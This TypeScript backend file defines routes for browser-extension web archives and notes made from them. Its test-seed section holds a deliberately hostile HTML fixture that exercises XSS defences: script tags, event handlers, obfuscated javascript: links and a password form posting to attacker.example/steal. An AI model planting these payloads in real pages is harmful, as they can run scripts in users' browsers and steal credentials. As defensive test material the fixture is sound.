import { randomUUID } from "node:crypto";
import { z } from "zod";
import { type AuthEnv, denyUnlessGranted, requireSignedIn } from "../auth/requestAuth.ts";
import { contractRoutes } from "../http/contractRoutes.ts";
import { readJsonBody } from "../http/validation.ts";
import type { IdentityService } from "../identity/identityService.ts";
import type { BackendStore } from "../store/store.ts";
import type { TestControls } from "../testControls/testControls.ts";

// Web pages saved by the browser extension: their list in pages, one archive, its HTML and its
// deletion; and a note made from one, written where the notes functions keep notes.

const ARCHIVES = "web-archives";
const NOTES = "notes";
const PAGE_LIMIT_MAX = 500;
const ID = /^[A-Za-z0-9_.:-]{1,200}$/;
const WEB_NOTE_DOC_MAX_CHARS = 2_000_000;

export interface StoredWebArchive {
  id: string;
  title: string;
  url: string;
  excerpt: string | null;
  summary: string | null;
  mode: "selection" | "auto" | null;
  previewUrl: string | null;
  isPinned: boolean;
  archivedAt: string;
  html: string;
}

const notFound = { code: "not_found", message: "No such web capture." };

const fromWebBody = z.object({
  title: z.string().min(1).max(512),
  sourceUrl: z.string().max(4096),
  savedAt: z.string().max(64),
  docJson: z.string().min(2).max(WEB_NOTE_DOC_MAX_CHARS),
  searchText: z.string().max(WEB_NOTE_DOC_MAX_CHARS),
  archiveId: z.string().max(200).optional(),
});

function publicArchive(archive: StoredWebArchive): Omit<StoredWebArchive, "html"> {
  const { html: _html, ...rest } = archive;
  return rest;
}

function listArchives(store: BackendStore, owner: string): StoredWebArchive[] {
  return store
    .listDocs<StoredWebArchive>(ARCHIVES, owner, { limit: 10_000, descending: true })
    .map((row) => row.value);
}

function putWebArchive(store: BackendStore, owner: string, archive: StoredWebArchive, at: number): void {
  store.putDoc({
    table: ARCHIVES,
    id: `${owner}:${archive.id}`,
    owner,
    sortKey: archive.archivedAt,
    value: archive,
    updatedAt: at,
  });
}

/**
 * A web capture is renamed and pinned on the captures family's title and pin paths, like every
 * other capture; null when the owner keeps no such page.
 */
export function changeWebArchive(
  store: BackendStore,
  owner: string,
  id: string,
  change: Partial<Pick<StoredWebArchive, "title" | "isPinned">>,
  at: number,
): Omit<StoredWebArchive, "html"> | null {
  if (!ID.test(id)) return null;
  const archive = store.getDoc<StoredWebArchive>(ARCHIVES, `${owner}:${id}`)?.value;
  if (!archive) return null;
  const updated = { ...archive, ...change };
  putWebArchive(store, owner, updated, at);
  return publicArchive(updated);
}

/** Deletes a saved page; false when the owner keeps no such page. */
export function deleteWebArchive(store: BackendStore, owner: string, id: string): boolean {
  if (!ID.test(id) || !store.getDoc(ARCHIVES, `${owner}:${id}`)) return false;
  store.deleteDoc(ARCHIVES, `${owner}:${id}`);
  return true;
}

export function webArchiveRoutes(deps: {
  identity: IdentityService;
  store: BackendStore;
  now: () => number;
}) {
  const { store, now } = deps;
  const app = contractRoutes<AuthEnv>();
  app.use("/me/web-archives", requireSignedIn(deps));
  app.use("/me/web-archives/*", requireSignedIn(deps));
  app.use("/me/notes/from-web", requireSignedIn(deps));

  const owned = (owner: string, id: string) =>
    ID.test(id) ? (store.getDoc<StoredWebArchive>(ARCHIVES, `${owner}:${id}`)?.value ?? null) : null;

  app.get("/me/web-archives", (c) => {
    const denied = denyUnlessGranted(c, "recordings", "view");
    if (denied) return denied;
    const archives = listArchives(store, c.get("auth").ownerId);
    const q = c.req.query();
    if (q.cursor === undefined) return c.json({ ok: true, archives: archives.map(publicArchive) });
    const asked = Number.parseInt(q.limit ?? "", 10);
    const limit = Number.isFinite(asked) && asked > 0 ? Math.min(asked, PAGE_LIMIT_MAX) : 100;
    const start = Math.max(0, Number.parseInt(q.cursor, 10) || 0);
    const page = archives.slice(start, start + limit);
    const next = start + page.length;
    return c.json({
      ok: true,
      archives: page.map(publicArchive),
      isDone: next >= archives.length,
      continueCursor: String(next),
    });
  });

  app.get("/me/web-archives/:id", (c) => {
    const denied = denyUnlessGranted(c, "recordings", "view");
    if (denied) return denied;
    const archive = owned(c.get("auth").ownerId, c.req.param("id"));
    return archive ? c.json({ archive: publicArchive(archive) }) : c.json(notFound, 404);
  });

  app.get("/me/web-archives/:id/html", (c) => {
    const denied = denyUnlessGranted(c, "recordings", "view");
    if (denied) return denied;
    const archive = owned(c.get("auth").ownerId, c.req.param("id"));
    if (!archive) return c.json(notFound, 404);
    // Served as text for the page to read, never as a document a browser would run.
    return c.body(archive.html, 200, {
      "Content-Type": "text/plain; charset=utf-8",
      "X-Content-Type-Options": "nosniff",
      "Content-Security-Policy": "sandbox",
    });
  });

  app.delete("/me/web-archives/:id", (c) => {
    const denied = denyUnlessGranted(c, "recordings", "edit");
    if (denied) return denied;
    if (!deleteWebArchive(store, c.get("auth").ownerId, c.req.param("id"))) return c.json(notFound, 404);
    return c.json({ ok: true });
  });

  app.post("/me/notes/from-web", async (c) => {
    const denied = denyUnlessGranted(c, "notes", "edit");
    if (denied) return denied;
    const body = await readJsonBody(c, fromWebBody);
    if (!body.ok) return c.json({ code: "invalid_body", message: body.message }, 400);
    try {
      JSON.parse(body.value.docJson);
    } catch {
      return c.json({ code: "invalid_body", message: "docJson is not a document." }, 400);
    }
    const owner = c.get("auth").ownerId;
    const at = now();
    const noteId = randomUUID();
    store.putDoc({
      table: NOTES,
      id: noteId,
      owner,
      sortKey: String(at).padStart(16, "0") + noteId,
      updatedAt: at,
      value: {
        _id: noteId,
        title: body.value.title,
        type: null,
        linkedMeetingId: null,
        linkCaptureId: body.value.archiveId ?? null,
        clientRecordingId: null,
        tags: [],
        isPinned: false,
        isDeleted: false,
        revision: 1,
        docJson: body.value.docJson,
        version: 0,
        logStart: 0,
        log: [],
        searchText: body.value.searchText,
        previewText: body.value.searchText.slice(0, 300),
        mentions: [],
        history: [],
        createdAt: at,
        updatedAt: at,
        sourceUrl: body.value.sourceUrl,
      },
    });
    return c.json({ noteId });
  });

  return app;
}

const archiveSeed = z.object({
  ownerId: z.string().min(1),
  archiveId: z.string().regex(ID),
  title: z.string().max(512).optional(),
  url: z.string().max(4096),
  html: z.string().max(5_000_000).optional(),
  excerpt: z.string().max(2000).nullable().optional(),
  summary: z.string().max(4000).nullable().optional(),
  archivedAt: z.string().optional(),
  hostile: z.boolean().optional(),
});

/**
 * A saved page that tries every way markup can run code or leave the page: scripts, handlers,
 * script links in several spellings, a form, a base address, a framed document and SVG links.
 */
const HOSTILE_ARCHIVE_HTML = `<!doctype html><html><head><base href="https://attacker.example/">
<script>window.parent.postMessage("pwned", "*")</script><style>body{background:red}</style></head>
<body onload="alert(1)"><article>
<h1>Quarterly pricing notes</h1>
<p onclick="alert(2)">Renewal terms move to annual billing.</p>
<p><a href="https://example.org/pricing" target="_blank">The pricing page</a></p>
<p><a href="javascript:alert(3)">plain</a> <a href="java&#09;script:alert(4)">tabbed</a>
<a href="&#106;avascript:alert(5)">encoded</a> <a href="vbscript:msgbox(6)">vb</a>
<a href="data:text/html,<script>alert(7)</script>">data</a></p>
<form action="https://attacker.example/steal"><input name="password"><button>Sign in</button></form>
<iframe srcdoc="<script>alert(8)</script>"></iframe>
<svg><a xlink:href="javascript:alert(9)"><text>svg link</text></a></svg>
<img src="x" onerror="alert(10)" alt="chart">
</article></body></html>`;

export function registerWebArchiveSeeds(
  controls: TestControls,
  deps: { store: BackendStore; now: () => number },
) {
  controls.seeds.register("webArchive", (body) => {
    const parsed = archiveSeed.safeParse(body);
    if (!parsed.success)
      throw new Error(`The seed is not valid: ${parsed.error.issues[0]?.message ?? "unknown"}.`);
    const seed = parsed.data;
    const archive: StoredWebArchive = {
      id: seed.archiveId,
      title: seed.title ?? "",
      url: seed.url,
      excerpt: seed.excerpt ?? null,
      summary: seed.summary ?? null,
      mode: "auto",
      previewUrl: null,
      isPinned: false,
      archivedAt: seed.archivedAt ?? new Date(deps.now()).toISOString(),
      html: seed.hostile
        ? HOSTILE_ARCHIVE_HTML
        : (seed.html ?? `<article><p>${seed.title ?? ""}</p></article>`),
    };
    putWebArchive(deps.store, seed.ownerId, archive, deps.now());
    return { archiveId: archive.id };
  });
}
